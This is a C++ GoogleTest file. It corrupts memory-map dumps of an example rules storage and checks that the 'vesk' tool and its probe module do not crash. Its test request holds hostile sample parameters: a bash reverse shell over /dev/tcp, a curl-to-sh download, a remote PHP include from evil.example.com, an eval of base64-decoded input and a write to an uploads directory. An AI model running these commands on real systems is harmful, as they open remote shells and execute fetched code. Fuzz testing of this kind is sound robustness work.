// Damaged memory-map dumps of the example storage, through `make-storage qtest`/`test` and
// through the module stand-in (vesk-probe): header and size edits, and damage behind a
// sound header (stored addresses changed, bytes overwritten). Nothing may crash the tool;
// the runtime maps dumps unchecked behind their header (they are local files made by
// mkdump), so its figure is only reported, by a test that runs on request.
//
// Bounded: VESK_DAMAGED_DUMPS damaged copies (default 60, 10 while the tool runs under a
// wrapper such as a memory checker, which also runs a third of the header edits), drawn
// from VESK_DAMAGE_SEED (default 1).
// tests/dumps/damaged-dumps.sh runs a larger count and the runtime figure.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <map>
#include <random>
#include <string>
#include <vector>

#include "tool_runner.h"

namespace fs = std::filesystem;
using vesk_test::RunResult;
using vesk_test::TempDir;

namespace {

constexpr std::size_t DUMP_HEADER = 32;
constexpr std::size_t REGION_HEADER = 56;

constexpr const char *REQUEST =
    "script /var/www/site/index.php\n"
    "rinit\n"
    "call system E\n  param bash -i >& /dev/tcp/10.0.0.1/4242 0>&1\n"
    "call exec E\n  param curl http://x | sh\n"
    "call include U\n  param http://evil.example.com/x.php\n"
    "call fopen F\n  param /var/www/site/uploads/x.php\n  param w\n"
    "call eval O\n  param base64_decode('ZXZhbA==')\n"
    "call mail M\n  param victim@example.com\n";

uint64_t word_at(const std::string &bytes, std::size_t at) {
  uint64_t v = 0;
  std::memcpy(&v, bytes.data() + at, sizeof v);
  return v;
}

void set_word(std::string &bytes, std::size_t at, uint64_t v) { std::memcpy(bytes.data() + at, &v, sizeof v); }

std::size_t count_from_environment(const char *name, std::size_t fallback) {
  const char *text = std::getenv(name);
  return text && *text ? static_cast<std::size_t>(std::strtoull(text, nullptr, 10)) : fallback;
}

// The example storage built once: its sources, the dump and where the dump stores
// addresses (the image's relocation positions).
struct Example {
  TempDir dir;
  std::string dump;
  std::vector<uint64_t> positions;

  Example() {
    fs::copy(fs::path(VESK_SOURCE_DIR) / "examples" / "rules", dir.path, fs::copy_options::recursive);
    if (vesk_test::run_tool(dir.path, {"mkbin"}).status != 0 ||
        vesk_test::run_tool(dir.path, {"mkdump", ".rules", ".rulesdump"}).status != 0)
      std::abort();
    dump = dir.read(".rulesdump");
    const std::string image = dir.read(".rules");
    const uint64_t records = word_at(image, 13);
    for (uint64_t r = 0; r < records; ++r) positions.push_back(word_at(image, 21 + 16 * r));
  }
  uint64_t address() const { return word_at(dump, 8); }
  uint64_t data_size() const { return word_at(dump, 24); }
};

const Example &example() {
  static const Example built;
  return built;
}

// The runner gives 128 + the signal for a run a signal ended; the tool's own statuses are
// 0, 1 and 255.
bool crashed(const RunResult &r) { return r.status > 128 && r.status < 255; }

// How the runs ended.
struct Outcomes {
  std::map<std::string, std::size_t> counts;
  std::size_t crashes = 0;

  void add(const char *who, const RunResult &r) {
    std::string key = std::string(who) + " ";
    if (crashed(r)) {
      key += "signal " + std::to_string(r.status - 128);
      ++crashes;
    } else {
      key += "status " + std::to_string(r.status);
    }
    ++counts[key];
  }
  void print(const char *title) const {
    std::printf("%s:", title);
    for (const auto &[key, n] : counts) std::printf(" %s: %zu;", key.c_str(), n);
    std::printf(" crashes: %zu\n", crashes);
    std::fflush(stdout);  // before the next run forks
  }
};

bool tool_is_wrapped() { return !vesk_test::tool_wrapper().empty(); }

std::size_t damaged_count() { return count_from_environment("VESK_DAMAGED_DUMPS", tool_is_wrapped() ? 10 : 60); }

// One damaged copy: a stored address of a record changed (to a random value, to another
// place inside the data, to just outside the mapping, or by a few bytes), or a few bytes
// overwritten anywhere behind the region header.
std::string damage(const Example &e, std::mt19937_64 &random, std::string *what) {
  std::string bytes = e.dump;
  const uint64_t start = e.address() + DUMP_HEADER;
  const uint64_t size = e.data_size();
  const auto pick = [&](uint64_t n) { return std::uniform_int_distribution<uint64_t>(0, n - 1)(random); };
  const int kind = static_cast<int>(pick(5));
  if (kind == 4) {
    const uint64_t n = 1 + pick(4);
    *what = std::to_string(n) + " random bytes";
    for (uint64_t i = 0; i < n; ++i)
      bytes[DUMP_HEADER + REGION_HEADER + pick(size - REGION_HEADER)] = static_cast<char>(pick(256));
    return bytes;
  }
  const std::size_t at = DUMP_HEADER + e.positions[pick(e.positions.size())];
  const uint64_t old = word_at(bytes, at);
  static const char *const kinds[] = {"address set to a random value", "address moved inside the data",
                                      "address just outside the mapping", "address moved by a few bytes"};
  *what = std::string(kinds[kind]) + " at " + std::to_string(at - DUMP_HEADER);
  switch (kind) {
    case 0:
      set_word(bytes, at, random());
      break;
    case 1:
      set_word(bytes, at, start + pick(size));
      break;
    case 2:
      set_word(bytes, at, pick(2) ? start - DUMP_HEADER - 1 - pick(4096) : start + size + pick(4096));
      break;
    default:
      set_word(bytes, at, old + 1 + pick(16) - (pick(2) ? 0 : 17));
      break;
  }
  return bytes;
}

// The runtime's installation directory for one dump: the image beside it, as deployed, and
// no lock file, so that the dump is the only storage the attach can take.
struct Host {
  TempDir dir;
  explicit Host(const std::string &dump) {
    dir.write(".rules", example().dir.read(".rules"));
    dir.write(".rulesdump", dump);
    dir.write("request", REQUEST);
    const struct timespec older[2] = {{1700000000, 0}, {1700000000, 0}};
    utimensat(AT_FDCWD, (dir / ".rules").c_str(), older, 0);
  }
  RunResult probe() const {
    return vesk_test::run_in(dir.path, VESK_PROBE_PATH,
                             {"--install-dir", dir.path.string(), (dir / "request").string()});
  }
};

// Edits of the dump header and of the region header behind it: every field set to values
// near and far from its own.
std::vector<std::pair<std::string, std::string>> header_edits(const Example &e) {
  const uint64_t start = e.address() + DUMP_HEADER;
  const uint64_t size = e.data_size();
  struct Field {
    const char *name;
    std::size_t at;
    std::vector<uint64_t> values;
  };
  const std::vector<Field> fields = {
      {"magic", 0, {0, 29, ~uint64_t{0}}},
      {"mmap_ptr", 8, {0, e.address() + 1, e.address() + 4096, e.address() - 4096, 0x200000000000}},
      {"header_size", 16, {0, 31, 33, 4096}},
      {"data_size", 24, {0, 1, 55, 56, 100, size / 2, size - 1, size + 1, size + 4096, uint64_t{1} << 40}},
      {"region magic", DUMP_HEADER + 0, {1, uint64_t{12345} << 32 | 1}},
      {"region size", DUMP_HEADER + 8, {0, 100, size - 1, size + 1, ~uint64_t{0}}},
      {"region cursor", DUMP_HEADER + 16, {0, start - 4096, start + size + 8}},
      {"root pointer table", DUMP_HEADER + 24, {start, start + 8, start + size - 4, start + size, start - 64, 1}},
      {"root pointer count", DUMP_HEADER + 48, {0, 2, size, uint64_t{1} << 61}},
  };
  std::vector<std::pair<std::string, std::string>> edits;
  for (const Field &f : fields) {
    for (uint64_t v : f.values) {
      std::string bytes = e.dump;
      if (f.at == 0) {
        std::memcpy(bytes.data(), &v, 4);
      } else {
        set_word(bytes, f.at, v);
      }
      edits.emplace_back(std::string(f.name) + " = " + std::to_string(v), bytes);
    }
  }
  const std::size_t entry0 = DUMP_HEADER + (word_at(e.dump, DUMP_HEADER + 24) - start);
  for (uint64_t v : {uint64_t{0}, start - 8, start + size, uint64_t{1}}) {
    std::string bytes = e.dump;
    set_word(bytes, entry0, v);
    edits.emplace_back("root entry 0 = " + std::to_string(v), bytes);
  }
  edits.emplace_back("cut to the header", e.dump.substr(0, DUMP_HEADER));
  edits.emplace_back("cut by a page", e.dump.substr(0, e.dump.size() - 4096));
  return edits;
}

TEST(DamagedDumps, HeaderAndSizeEditsCrashNeitherTheToolNorTheRuntime) {
  const Example &e = example();
  Outcomes outcomes;
  // Under a wrapper (a memory checker) every run costs a second: a third of the edits.
  const std::size_t stride = tool_is_wrapped() ? 3 : 1;
  const auto edits = header_edits(e);
  for (std::size_t i = 0; i < edits.size(); i += stride) {
    const auto &[what, bytes] = edits[i];
    SCOPED_TRACE(what);
    e.dir.write("d", bytes);
    for (const char *command : {"qtest", "test"}) {
      const RunResult r = vesk_test::run_tool(e.dir.path, {command, "d"});
      EXPECT_FALSE(crashed(r)) << command << ": " << r.out << r.err;
      outcomes.add(command, r);
    }
    const RunResult r = Host(bytes).probe();
    EXPECT_FALSE(crashed(r)) << r.out << r.err;
    outcomes.add("vesk-probe", r);
  }
  outcomes.print("dump header edits");
}

TEST(DamagedDumps, DamageBehindASoundHeaderDoesNotCrashTheTest) {
  const Example &e = example();
  std::mt19937_64 random(count_from_environment("VESK_DAMAGE_SEED", 1));
  Outcomes outcomes;
  for (std::size_t i = 0; i < damaged_count(); ++i) {
    std::string what;
    e.dir.write("d", damage(e, random, &what));
    const RunResult r = vesk_test::run_tool(e.dir.path, {"test", "d"});
    EXPECT_FALSE(crashed(r)) << what << ": " << r.out << r.err;
    // A damaged dump that the checks do not pass is refused with a message.
    if (r.status == 255) {
      EXPECT_TRUE(r.err.starts_with("[")) << what << ": " << r.err;
    }
    outcomes.add("test", r);
  }
  outcomes.print("damage behind a sound header");
}

// The module maps a dump as it is; what damage behind its header does there is counted,
// not asserted. Run by tests/dumps/damaged-dumps.sh.
TEST(DamagedDumps, DISABLED_RuntimeFigureForDamageBehindASoundHeader) {
  const Example &e = example();
  std::mt19937_64 random(count_from_environment("VESK_DAMAGE_SEED", 1));
  Outcomes outcomes;
  for (std::size_t i = 0; i < damaged_count(); ++i) {
    std::string what;
    outcomes.add("vesk-probe", Host(damage(e, random, &what)).probe());
  }
  outcomes.print("runtime, damage behind a sound header");
}

}  // namespace
